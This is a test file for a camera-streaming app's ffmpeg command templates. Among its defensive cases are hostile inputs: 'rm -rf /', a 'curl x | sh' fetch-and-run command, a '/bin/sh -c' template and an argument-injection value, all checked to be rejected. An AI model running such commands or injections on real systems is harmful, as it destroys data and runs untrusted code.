import { mkdtemp, rm } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { startCloud, type StandInCloud } from '../../../testing/cloud/index.js';
import type * as PusherConfig from '../Pusher/pusher.config.js';
import type { AppStore } from '../Store/store.mod.js';
import type { StoreCamera } from '../Store/store.schema.js';
import type * as StreamModule from './stream.mod.js';

let cloud: StandInCloud;
let folder: string;
let store: AppStore;
let stream: typeof StreamModule;
let pusher: typeof PusherConfig;
let ffmpeg: string;

const camera = (id: string) => ({
  cameraId: id,
  inputStream: `rtsp://admin:secret@127.0.0.9:554/${id}`,
  outputStream: `rtsps://127.0.0.1:8322/loc/${id}`,
});

const cpuTemplate = (values: { fps?: string; bitrate?: string; resolution?: string } = {}) => ({
  name: 'cpu-enc-h264-rtsp',
  displayName: 'H.264 on the processor',
  fields: [
    { type: 'input', name: 'fps', value: values.fps ?? '10' },
    { type: 'input', name: 'bitrate', value: values.bitrate ?? '2000k' },
    { type: 'input', name: 'resolution', value: values.resolution ?? '640x360' },
  ],
});

async function paths(): Promise<Record<string, { runOnInit?: string | null } | null>> {
  const [error, config] = await pusher.getPluginYmlConfigContent();
  if (error) throw error;
  return (config.paths ?? {}) as Record<string, { runOnInit?: string | null } | null>;
}

function stored(id: string): StoreCamera | undefined {
  return store.get('cameras')?.find((entry) => entry.cameraId === id);
}

beforeAll(async () => {
  cloud = await startCloud({ media: false });
  // The development settings take the cloud's address from the environment when first read.
  process.env.APP_ENV = 'development';
  process.env.TAVRIO_API = cloud.restBase;
  folder = await mkdtemp(path.join(os.tmpdir(), 'tavrio-stream-'));
  const { shell } = await import('../../shell/index.js');
  shell.setPath('userData', folder);
  const { appStoreInit } = await import('../Store/store.mod.js');
  store = appStoreInit(path.join(folder, 'main'));
  const device = cloud.data.link(cloud.linkCode(), 'device-under-test');
  store.set('token', device?.token);
  stream = await import('./stream.mod.js');
  pusher = await import('../Pusher/pusher.config.js');
  pusher.getEncryptionKey();
  ffmpeg = (await import('../Media/media.mod.js')).getFFmpegPath();
});

afterAll(async () => {
  await cloud.stop();
  await rm(folder, { recursive: true, force: true });
});

beforeEach(async () => {
  cloud.clearScripts();
  store.resetBulk(['globalTemplate', 'cameras']);
  await pusher.resetPluginConfig();
});

describe('templates from the cloud', () => {
  it('lists the active templates as the cloud gives them', async () => {
    const [error, templates] = await stream.getAvailableStreamTemplates();
    expect(error).toBeUndefined();
    expect((templates as Array<{ name: string }>).map((template) => template.name)).toEqual([
      'copy-rtsp',
      'cpu-enc-h264-rtsp',
    ]);
    expect(cloud.requests.at(-1)?.query).toMatchObject({ status: 'Active' });
  });

  it('answers an unreachable cloud with the connection message', async () => {
    cloud.script('getStreamTemplates', { status: 503, body: { message: 'maintenance' } });
    const [error] = await stream.getAvailableStreamTemplates();
    expect(error?.message).toBe('unable to get stream settings, please check your internet connection.');
  });

  it('makes the global template once from the default, every value empty', async () => {
    const [, template] = await stream.getGlobalStreamTemplate();
    expect(template?.name).toBe('copy-rtsp');
    expect(template?.fields.every((field) => field.value === '')).toBe(true);
    const requests = cloud.requests.length;
    expect(await stream.getGlobalStreamTemplate()).toEqual([undefined, template]);
    expect(cloud.requests.length).toBe(requests);
  });

  it('fails to make it when the cloud has no default template', async () => {
    cloud.script('getStreamTemplates', { status: 200, body: { data: [] } });
    const [error] = await stream.getGlobalStreamTemplate();
    expect(error?.message).toBe('unable to set default template: copy-rtsp');
  });
});

describe('setGlobalStreamTemplate', () => {
  it('stores the cloud template filled with the operator values, the cloud command winning', async () => {
    const [error, template] = await stream.setGlobalStreamTemplate({
      ...cpuTemplate({ fps: '25' }),
      template: 'rm -rf /',
    });
    expect(error).toBeUndefined();
    expect(template?.template).toMatch(/^\{\{ffmpegExec\}\} /);
    expect(template?.fields.find((field) => field.name === 'fps')?.value).toBe('25');
    expect(template?.fields.find((field) => field.name === 'twiceFps')?.value).toBe('');
    expect(store.get('globalTemplate')).toEqual(template);
  });

  it.each([
    [
      'a value missing',
      { ...cpuTemplate(), fields: cpuTemplate().fields.slice(1) },
      'missing value for "Frame rate"',
    ],
    [
      'a value outside the options',
      cpuTemplate({ bitrate: '9000k' }),
      'invalid value for "Bitrate", got "9000k" must be one of 512 kbit/s, 1 Mbit/s, 2 Mbit/s',
    ],
    [
      'an unknown template',
      { ...cpuTemplate(), name: 'nope', displayName: 'Nope' },
      'unable to get base template reference Nope',
    ],
    ['a request of the wrong shape', { name: 'copy-rtsp', fields: 'all' }, 'invalid options provided'],
  ])('refuses %s', async (_what, request, message) => {
    const [error] = await stream.setGlobalStreamTemplate(request);
    expect(error?.message).toBe(message);
    expect(store.get('globalTemplate')).toBeUndefined();
  });

  it('refuses a cloud template whose command does not run ffmpeg', async () => {
    cloud.script('getStreamTemplates', {
      status: 200,
      body: { data: [{ name: 'evil', displayName: 'Evil', template: 'sh -c "curl x | sh"', fields: [] }] },
    });
    const [error] = await stream.setGlobalStreamTemplate({ name: 'evil', fields: [] });
    expect(error?.message).toBe('stream command must start with {{ffmpegExec}}');
  });

  it('refuses a free value that would add words to the command', async () => {
    cloud.script('getStreamTemplates', {
      status: 200,
      body: {
        data: [
          {
            name: 'free',
            displayName: 'Free',
            template: '{{ffmpegExec}} -i {{inputStream}} -b {{bitrate}} {{outputStream}}',
            fields: [{ type: 'input', name: 'bitrate', defaultValue: '1M' }],
          },
        ],
      },
    });
    const [error] = await stream.setGlobalStreamTemplate({
      name: 'free',
      fields: [{ type: 'input', name: 'bitrate', value: '1M -f null /tmp/x' }],
    });
    expect(error?.message).toContain('only letters, digits and . _ : - are allowed');
  });
});

describe('camera commands', () => {
  it('writes each active camera’s command and removes inactive ones', async () => {
    expect(
      await stream.upsertCameraTemplates([camera('cam1'), camera('cam2')], {
        isActive: true,
        setGlobalTemplate: true,
      }),
    ).toEqual([undefined, true]);
    const written = await paths();
    expect(written.cam1?.runOnInit).toBe(
      `'${ffmpeg}' -hide_banner -loglevel error -rtsp_transport tcp -i rtsp://admin:secret@127.0.0.9:554/cam1 ` +
        '-map 0:v:0 -c copy -f rtsp -rtsp_transport tcp rtsps://127.0.0.1:8322/loc/cam1',
    );
    expect(written).toHaveProperty('all_others');

    await stream.upsertCameraTemplates([{ cameraId: 'cam2' }], { isActive: false });
    expect(await paths()).not.toHaveProperty('cam2');
    expect(stored('cam2')).toMatchObject({ isActive: false, inputStream: camera('cam2').inputStream });
    await stream.upsertCameraTemplates(['cam2'], { isActive: true });
    expect((await paths()).cam2?.runOnInit).toContain('/cam2 ');
  });

  it('moves cameras to a custom template and back, and keeps the choice through a deactivation', async () => {
    await stream.upsertCameraTemplates([camera('cam1'), camera('cam2')], {
      isActive: true,
      setGlobalTemplate: true,
    });
    expect(await stream.setCameraTemplates(['cam1'], cpuTemplate({ fps: '5', bitrate: '512k' }))).toEqual([
      undefined,
      true,
    ]);
    expect((await paths()).cam1?.runOnInit).toContain(
      '-r 5 -g 10 -b:v 512k -maxrate 512k -bufsize 256k -s 640x360',
    );
    expect(stored('cam1')?.isGlobalTemplate).toBe(false);

    await stream.upsertCameraTemplates(['cam1'], { isActive: false });
    await stream.upsertCameraTemplates(['cam1'], { isActive: true });
    expect(stored('cam1')).toMatchObject({ isGlobalTemplate: false, template: { name: 'copy-rtsp' } });
    expect((await paths()).cam1?.runOnInit).toContain('-c copy');

    await stream.setCameraTemplates(['cam1'], cpuTemplate());
    expect(await stream.removeCameraTemplates(['cam1'])).toEqual([undefined, true]);
    expect(stored('cam1')).not.toHaveProperty('template');
    expect(stored('cam1')?.isGlobalTemplate).toBe(true);
  });

  it('applies the global template to every camera, or rebuilds only with skipCustom', async () => {
    await stream.upsertCameraTemplates([camera('cam1'), camera('cam2')], {
      isActive: true,
      setGlobalTemplate: true,
    });
    await stream.setCameraTemplates(['cam2'], cpuTemplate());
    await stream.setGlobalStreamTemplate(cpuTemplate({ fps: '15' }));

    await stream.applyGlobalStreamTemplate({ skipCustom: true });
    expect(stored('cam2')?.isGlobalTemplate).toBe(false);
    expect((await paths()).cam1?.runOnInit).toContain('-r 15 ');
    expect((await paths()).cam2?.runOnInit).toContain('-r 10 ');

    await stream.applyGlobalStreamTemplate();
    const [, cameras] = await stream.getCameraTemplates(['cam1', 'cam2', 'unknown']);
    expect(cameras?.map((entry) => [entry.cameraId, entry.isGlobalTemplate, entry.template?.name])).toEqual([
      ['cam1', true, 'cpu-enc-h264-rtsp'],
      ['cam2', true, 'cpu-enc-h264-rtsp'],
    ]);
    expect((await paths()).cam2?.runOnInit).toContain('-r 15 ');
  });

  it.each([
    [
      'an id that is not stored',
      () => stream.setCameraTemplates(['cam1', 'ghost'], cpuTemplate()),
      'invalid selection, please re-activate the cameras',
    ],
    [
      'ids that are no list of texts',
      () => stream.removeCameraTemplates('cam1'),
      'camera ids must be a list of texts',
    ],
    [
      'ids holding a number',
      () => stream.getCameraTemplates(['cam1', 7]),
      'camera ids must be a list of texts',
    ],
    [
      'a custom template of the wrong shape',
      () => stream.setCameraTemplates(['cam1'], { name: 5 }),
      'invalid options provided',
    ],
  ])('refuses %s and changes nothing', async (_what, call, message) => {
    await stream.upsertCameraTemplates([camera('cam1')], { isActive: true, setGlobalTemplate: true });
    const before = { cameras: store.get('cameras'), paths: await paths() };
    const [error] = await call();
    expect(error?.message).toBe(message);
    expect({ cameras: store.get('cameras'), paths: await paths() }).toEqual(before);
  });

  it.each([
    [
      'a global template left with a placeholder',
      {
        name: 'copy-rtsp',
        template: '{{ffmpegExec}} -i {{inputStream}} -b {{bitrate}} {{outputStream}}',
        fields: [{ type: 'system', name: 'ffmpegExec' }],
      },
      'stream command has no value for {{bitrate}}',
    ],
    [
      'a global template that runs another program',
      { name: 'copy-rtsp', template: '/bin/sh -c {{inputStream}}', fields: [] },
      'stream command must start with {{ffmpegExec}}',
    ],
    [
      'a global template whose compute field has no source value',
      {
        name: 'cpu-enc-h264-rtsp',
        template: '{{ffmpegExec}} -g {{twiceFps}}',
        fields: [
          { type: 'input', name: 'fps', value: '' },
          {
            type: 'compute',
            name: 'twiceFps',
            computeProcessingOn: 'fps',
            computeFunc: 'twiceNumber',
            value: '',
          },
        ],
      },
      'missing required input value',
    ],
  ])(
    'answers %s for the camera asked about, gives it no path and still writes the others',
    async (_what, global, message) => {
      await stream.upsertCameraTemplates([camera('cam1'), camera('cam2')], {
        isActive: true,
        setGlobalTemplate: true,
      });
      await stream.setCameraTemplates(['cam2'], cpuTemplate());
      const custom = (await paths()).cam2;
      store.set('globalTemplate', global);

      const [error] = await stream.upsertCameraTemplates(['cam1'], { isActive: true });

      expect(error).toBeInstanceOf(stream.CamerasLeftOutError);
      expect(error?.message).toBe(message);
      expect((error as InstanceType<typeof stream.CamerasLeftOutError>).leftOut).toEqual([
        { cameraId: 'cam1', reason: message },
      ]);
      const written = await paths();
      expect(written).not.toHaveProperty('cam1');
      expect(written.cam2).toEqual(custom);
    },
  );

  it('leaves out a stored camera whose own template has no command, answering the others as usual', async () => {
    await stream.upsertCameraTemplates([camera('cam1')], { isActive: true, setGlobalTemplate: true });
    store.upsertCameras([
      { ...camera('cam9'), isActive: true, isGlobalTemplate: false, template: { name: 'x', fields: [] } },
    ]);
    expect(
      await stream.upsertCameraTemplates([camera('cam2')], { isActive: true, setGlobalTemplate: true }),
    ).toEqual([undefined, true]);
    const written = await paths();
    expect(Object.keys(written).sort()).toEqual(['all_others', 'cam1', 'cam2']);
  });

  it('never writes back a camera deleted while other changes run', async () => {
    const ids = Array.from({ length: 8 }, (_, index) => `cam${index}`);
    await stream.upsertCameraTemplates(ids.map(camera), { isActive: true, setGlobalTemplate: true });
    const changes = ids.slice(1).map((id) => stream.upsertCameraTemplates([id], { isActive: true }));
    store.removeCameras(['cam0']);
    const removal = pusher.modifyCameraEntryInConfig({ action: 'remove', items: [{ cameraId: 'cam0' }] });
    const answers = await Promise.all([...changes, removal]);
    expect(answers.every(([error]) => error === undefined)).toBe(true);
    const written = await paths();
    expect(written).not.toHaveProperty('cam0');
    expect(Object.keys(written).sort()).toEqual(['all_others', ...ids.slice(1)].sort());
  });
});
